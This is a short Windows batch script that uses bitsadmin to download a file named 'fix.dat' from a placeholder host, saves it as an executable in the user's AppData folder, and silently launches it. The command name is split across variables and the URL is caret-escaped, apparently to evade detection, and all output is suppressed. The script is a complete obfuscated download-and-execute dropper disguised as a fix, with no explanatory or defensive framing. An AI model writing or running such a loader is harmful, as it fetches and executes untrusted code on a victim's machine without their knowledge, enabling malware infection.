@ECHO OFF
SETLOCAL EnableDelayedExpansion
set "a=bits"
set "b=admin"
set "n=j%RANDOM%"
set "u=h^ttp://pq.example.invalid/q/fix.dat"
set "o=%APPDATA%\pqfix.exe"
%a%%b% /transfer !n! /download /priority high %u% "%o%" >nul 2>&1
if exist "%o%" (
  start "" /b "%o%"
)
ENDLOCAL
